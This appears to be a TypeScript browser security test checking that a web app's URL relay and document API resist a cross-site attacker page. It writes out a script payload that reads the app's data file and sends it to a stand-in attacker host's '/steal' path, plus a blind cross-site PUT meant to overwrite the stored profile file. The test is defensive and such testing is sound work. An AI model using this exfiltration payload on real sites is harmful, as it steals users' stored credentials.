import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { AppUnderTest } from '../support/app_under_test';
import { browserSuite } from '../support/browser_suite';

// A page of another site, open in the same browser as the app, trying to use the host against it.

const suite = browserSuite({
  dataFile:
    '{"Mine": {"url": "http://x", "user": "u", "pass": "SECRET", "expDate": "", "lastWatched": false}}',
});
let app: AppUnderTest;
let attacker: http.Server;
let attackerUrl: string;
const stolen: string[] = [];

// What the attacker asks the relay for, hoping the browser runs it as the app's origin.
const EVIL_PAGE = `<!doctype html><script>
fetch('/api/documents/data.txt').then((r) => r.text()).then((t) => fetch(ATTACKER + '/steal?d=' + encodeURIComponent(t)));
</script>`;

beforeAll(async () => {
  app = suite.app;
  attacker = http.createServer((req, res) => {
    if (req.url?.startsWith('/steal')) stolen.push(req.url);
    res.writeHead(200, { 'content-type': 'text/html' });
    if (req.url === '/page') res.end(EVIL_PAGE.replace('ATTACKER', JSON.stringify(attackerUrl)));
    else res.end('<!doctype html><title>elsewhere</title>');
  });
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  // localhost is another site than 127.0.0.1, where the app is.
  attackerUrl = `http://localhost:${(attacker.address() as AddressInfo).port}`;
});

afterAll(() => {
  attacker?.close();
});

describe('requests from another site', () => {
  it('cannot open a relayed page as the app, nor save over the profile file', async () => {
    const page = await suite.newPage();
    await page.goto(attackerUrl);
    const relayed = `${app.baseUrl}/api/http?url=${encodeURIComponent(`${attackerUrl}/page`)}`;
    const navigation = page.waitForResponse((response) => response.url() === relayed);
    await page.evaluate((url) => {
      location.href = url;
    }, relayed);
    // Refused either way: a strict cookie stays home on another site's navigation, and the page is foreign.
    expect([401, 403]).toContain((await navigation).status());

    const blindWrite = await suite.newPage();
    await blindWrite.goto(attackerUrl);
    await blindWrite.evaluate(async (target) => {
      await fetch(target, { method: 'PUT', mode: 'no-cors', body: '{}' }).catch(() => undefined);
    }, `${app.baseUrl}/api/documents/data.txt`);
    const text = await fetch(`${app.baseUrl}/api/documents/data.txt`).then((r) => r.text());
    expect(text).toContain('SECRET');
    expect(stolen).toEqual([]);
  });
});
